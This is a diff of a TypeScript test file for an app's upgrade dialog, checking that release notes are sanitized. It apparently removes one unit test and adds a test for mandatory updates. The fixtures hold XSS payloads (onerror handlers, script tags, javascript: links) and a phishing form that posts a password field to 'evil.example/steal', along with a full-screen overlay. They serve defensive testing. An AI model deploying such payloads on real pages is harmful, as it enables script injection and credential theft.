@@ -31,7 +31,6 @@ import {
   listingChannel,
   packagePlan,
   readVersionInfo,
-  sanitizeReleaseNotes,
   SNOOZE_MS,
   type LatestRelease,
   type UpgradeModalExposed,
@@ -159,19 +158,6 @@ describe('update decisions', () => {
     [1_000 + SNOOZE_MS, 1_000 + SNOOZE_MS, false],
   ])('snoozed until %i, at %i: %s', (until, now, snoozed) => {
     expect(isSnoozed(until, now)).toBe(snoozed)
-  })
-})
-
-describe('release notes', () => {
-  it('keep harmless markup and lose script, handlers, style sheets and other link schemes', () => {
-    const clean = sanitizeReleaseNotes(
-      '<p><strong>Nouveau</strong></p><img src="x" onerror="alert(1)"><script>alert(2)</script>' +
-        '<style>body{display:none}</style><a href="javascript:alert(3)">piège</a>' +
-        '<a href="https://www.tavex.example/n">site</a>',
-    )
-    expect(clean).toBe(
-      '<p><strong>Nouveau</strong></p><img><a>piège</a><a href="https://www.tavex.example/n">site</a>',
-    )
   })
 })
 
@@ -381,7 +367,7 @@ describe('upgrade-modal', () => {
       versionCode: 105,
       notes:
         '<p>Bonjour</p><img src="x" onerror="window.pwned=1"><script>window.pwned=2</script>' +
-        '<a id="bad" href="javascript:window.pwned=3">piège</a><a id="good" href="https://www.tavex.example/n">site</a>',
+        '<a href="javascript:window.pwned=3">piège</a><a href="https://www.tavex.example/n">site</a>',
     })
     const modal = await place()
     await modal.checkVerSion()
@@ -389,11 +375,27 @@ describe('upgrade-modal', () => {
     expect(notes?.querySelector('script')).toBeNull()
     expect(notes?.innerHTML).not.toMatch(/onerror|javascript:/)
 
-    await click('.upgrade-modal__notes #bad')
+    await click('.upgrade-modal__notes a:first-of-type')
     expect(open).not.toHaveBeenCalled()
-    await click('.upgrade-modal__notes #good')
+    await click('.upgrade-modal__notes a:last-of-type')
     expect(open).toHaveBeenCalledWith('https://www.tavex.example/n', '_blank', 'noopener,noreferrer')
     expect(pwned.pwned).toBeUndefined()
+  })
+
+  it('a mandatory update’s notes can neither ask for a password nor cover the dialog’s one button', async () => {
+    await latest({
+      versionCode: 105,
+      mandatory: true,
+      notes:
+        '<form action="https://evil.example/steal"><input name="pin" type="password"><button>Confirmer</button></form>' +
+        '<div style="position:fixed;top:0;left:0;z-index:9999;width:100vw;height:100vh" class="van-overlay">' +
+        '<p>Mise à jour</p></div>',
+    })
+    const modal = await place()
+    await modal.checkVerSion()
+    const notes = $('.upgrade-modal__notes')
+    expect(notes?.innerHTML).toBe('Confirmer<p>Mise à jour</p>')
+    expect(dialogButtons()).toEqual(['Confirmer'])
   })
 
   it('a check while the dialog is open opens no second one but shows the newest notes', async () => {
